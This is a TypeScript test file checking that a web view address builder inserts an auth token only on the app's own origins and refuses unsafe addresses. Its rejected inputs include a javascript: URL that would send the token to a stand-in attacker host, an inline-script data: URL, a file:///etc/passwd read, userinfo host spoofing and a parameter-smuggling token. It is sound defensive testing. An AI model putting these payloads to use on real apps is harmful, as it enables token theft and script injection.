/*
 * Pins down which address the web view loads, when the token may enter it, and which frame
 * permissions the resulting page gets. The three functions form a chain: `prepareWebViewAddress`
 * yields an address or an empty string, `pageOriginOf` reduces that to an origin, and
 * `frameSandbox` compares the origin with the app's. They are pure string functions, so the rows
 * need no page or frame.
 */
import { describe, expect, it } from "vitest";
import { frameSandbox, TOKEN_MARKER as M, pageOriginOf, prepareWebViewAddress } from "./web_view_address";

/**
 * Compared as whole origins, so scheme, host and port must all match, and an entry with a trailing
 * slash or a path would match nothing.
 */
const OWN = ["https://games.lumenvale.test", "http://127.0.0.1:4406"];

describe("prepareWebViewAddress", () => {
  it.each([
    {
      name: "a marker on a service page gets the token",
      url: `https://games.lumenvale.test/breath?token=${M}`,
      want: "https://games.lumenvale.test/breath?token=tok-123",
    },
    {
      name: "every marker gets it",
      url: `https://games.lumenvale.test/q?a=${M}&b=${M}`,
      want: "https://games.lumenvale.test/q?a=tok-123&b=tok-123",
    },
    {
      name: "an address without the marker is used unchanged",
      url: "https://help.example.org/about?x=1#top",
      want: "https://help.example.org/about?x=1#top",
    },
    {
      name: "another site loses the marker and never sees the token",
      url: `https://help.example.org/page?token=${M}`,
      want: "https://help.example.org/page?token=",
    },
    {
      name: "a service name used as user name does not make a page the service's",
      url: `https://games.lumenvale.test@evil.example/?token=${M}`,
      want: "https://games.lumenvale.test@evil.example/?token=",
    },
    {
      name: "a marker in the host cannot carry the token to another host",
      url: `http://127.0.0.1:4406${M}/x`,
      want: "http://127.0.0.1:4406/x",
    },
    {
      name: "a marker that would extend the service's host name is removed",
      url: `https://games.lumenvale.test${M}.evil.example/`,
      want: "https://games.lumenvale.test.evil.example/",
    },
    {
      name: "a marker in the path of a service page gets the token, the address then normalised",
      url: `HTTPS://Games.LumenVale.test/play/${M}/start`,
      want: "https://games.lumenvale.test/play/tok-123/start",
    },
    {
      name: "a marker as the user name of a service page gets the token",
      url: `https://${M}@games.lumenvale.test/play`,
      want: "https://tok-123@games.lumenvale.test/play",
    },
    {
      name: "the other scheme of a service host is another origin",
      url: `http://games.lumenvale.test/?t=${M}`,
      want: "http://games.lumenvale.test/?t=",
    },
  ])("$name", ({ url, want }) => {
    // The origin is judged with the markers removed, then again with the token in place. For the
    // marker after port 4406, the second form has the port `4406tok-123`, which does not parse, so
    // the form without the token is returned.
    expect(prepareWebViewAddress(url, "tok-123", OWN)).toBe(want);
  });

  it("writes the token as one query value, whatever it holds", () => {
    // Percent-encoding turns this token into `a%26level%3D9%20b%2F%3D`, so its `&` and `=` cannot
    // start a second `level` parameter beside the real one.
    const url = prepareWebViewAddress(`http://127.0.0.1:4406/g?token=${M}&level=2`, "a&level=9 b/=", OWN);
    expect(new URL(url).searchParams.get("token")).toBe("a&level=9 b/=");
    expect(new URL(url).searchParams.getAll("level")).toEqual(["2"]);
  });

  // Two ways to be refused: the script, data and file addresses parse but their schemes are not
  // http or https, while `not an address` makes the URL parser throw.
  it.each([
    "javascript:alert(document.domain)",
    `javascript:fetch('https://evil.example/?'+'${M}')`,
    "data:text/html,<script>alert(1)</script>",
    "file:///etc/passwd",
    "not an address",
    "",
  ])("loads nothing for %j", (url) => {
    expect(prepareWebViewAddress(url, "tok-123", OWN)).toBe("");
  });
});

describe("pageOriginOf", () => {
  it.each([
    { prepared: "https://games.lumenvale.test/x?y=1", want: "https://games.lumenvale.test" },
    { prepared: "http://127.0.0.1:4406/dev", want: "http://127.0.0.1:4406" },
    { prepared: "", want: "" },
  ])("$prepared", ({ prepared, want }) => {
    expect(pageOriginOf(prepared)).toBe(want);
  });
});

describe("frameSandbox", () => {
  const grants = ["allow-scripts", "allow-forms"];
  it.each([
    { name: "another origin keeps its own", page: "https://games.lumenvale.test", same: true },
    {
      name: "a page of the app's own origin does not reach the app",
      page: "https://app.lumenvale.test",
      same: false,
    },
    { name: "no page, no origin", page: "", same: false },
  ])("$name", ({ page, same }) => {
    // The app's origin is passed in, since the default would be read from the test environment's
    // own location.
    const sandbox = frameSandbox(page, grants, "https://app.lumenvale.test").split(" ");
    // Order counts here: the grants come first as given, with `allow-same-origin` added last.
    expect(sandbox).toEqual(same ? [...grants, "allow-same-origin"] : grants);
  });
});
